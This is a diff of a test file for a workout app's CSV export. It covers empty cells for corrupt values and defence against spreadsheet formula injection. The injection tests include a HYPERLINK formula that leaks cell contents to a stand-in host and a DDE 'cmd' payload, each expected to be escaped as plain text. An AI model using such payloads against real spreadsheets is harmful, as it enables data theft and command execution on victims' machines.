@@ -74,14 +74,38 @@ describe('CSV export', () => {
   });
 
   it.each([
-    ['no repetitions', 'UPDATE t_mouvement SET nb_rep = NULL'],
-    ['a load that is not a number', "UPDATE t_mouvement SET charge = 'heavy'"],
-    ['a date not in the storage form', "UPDATE t_mouvement SET date_creation = '2024-03-05T09:07:02'"],
-  ])('fails on a set with %s instead of writing a wrong row', async (_case, update) => {
+    ['no repetitions', 'UPDATE t_mouvement SET nb_rep = NULL', '05-03-2024,Row,,20.0,'],
+    ['repetitions as a text that is a number', "UPDATE t_mouvement SET nb_rep = '12.7'", '05-03-2024,Row,12,20.0,'],
+    ['repetitions as a text', "UPDATE t_mouvement SET nb_rep = 'ten'", '05-03-2024,Row,,20.0,'],
+    ['repetitions past every number', 'UPDATE t_mouvement SET nb_rep = 9e999', '05-03-2024,Row,,20.0,'],
+    ['a load as a text', "UPDATE t_mouvement SET charge = 'heavy'", '05-03-2024,Row,10,,'],
+    ['a load past every number', 'UPDATE t_mouvement SET charge = -9e999', '05-03-2024,Row,10,,'],
+    ['a load as a blob', "UPDATE t_mouvement SET charge = x'0102'", '05-03-2024,Row,10,,'],
+    ['repetitions, a date and a duration as blobs', "UPDATE t_mouvement SET nb_rep = x'01', date_creation = x'02', duration = x'03'", ',Row,,20.0,'],
+    ['a date not in the storage form', "UPDATE t_mouvement SET date_creation = '2024-03-05T09:07:02'", ',Row,10,20.0,'],
+    ['a duration as a text', "UPDATE t_mouvement SET duration = 'long'", '05-03-2024,Row,10,20.0,'],
+  ])('writes a set with %s with that cell empty, and the other sets as they are', async (_case, update, row) => {
     const ctx = await createTestContext();
-    set(ctx, exoSeanceOf(ctx, 'Row'), '2024-03-05 09:07:02', 10, 20);
+    const idExoSeance = exoSeanceOf(ctx, 'Row');
+    set(ctx, idExoSeance, '2024-03-05 09:07:02', 10, 20);
     run(ctx.db, update);
-    expect(() => getListAllMouvements(ctx)).toThrow();
+    set(ctx, idExoSeance, '2024-03-06 09:00:00', 8, 22.5);
+    expect(exportOf(ctx)).toBe([HEADER, '06-03-2024,Row,8,22.5,', row].join('\r\n'));
+  });
+
+  it.each([
+    ['=HYPERLINK("http://x.example/?leak="&A1)', `"'=HYPERLINK(""http://x.example/?leak=""&A1)"`],
+    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['-2+3+cmd|x', "'-2+3+cmd|x"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', `"'\r=1+1"`],
+    ['Squat =1', 'Squat =1'],
+    ['Pull-up', 'Pull-up'],
+  ])('writes the exercise name %j as the text %s, never as a formula', async (name, field) => {
+    const ctx = await createTestContext();
+    set(ctx, exoSeanceOf(ctx, name), '2024-03-05 09:07:02', 10, -2.5);
+    expect(exportOf(ctx)).toBe(`${HEADER}\r\n05-03-2024,${field},10,-2.5,`);
   });
 
   it.each([
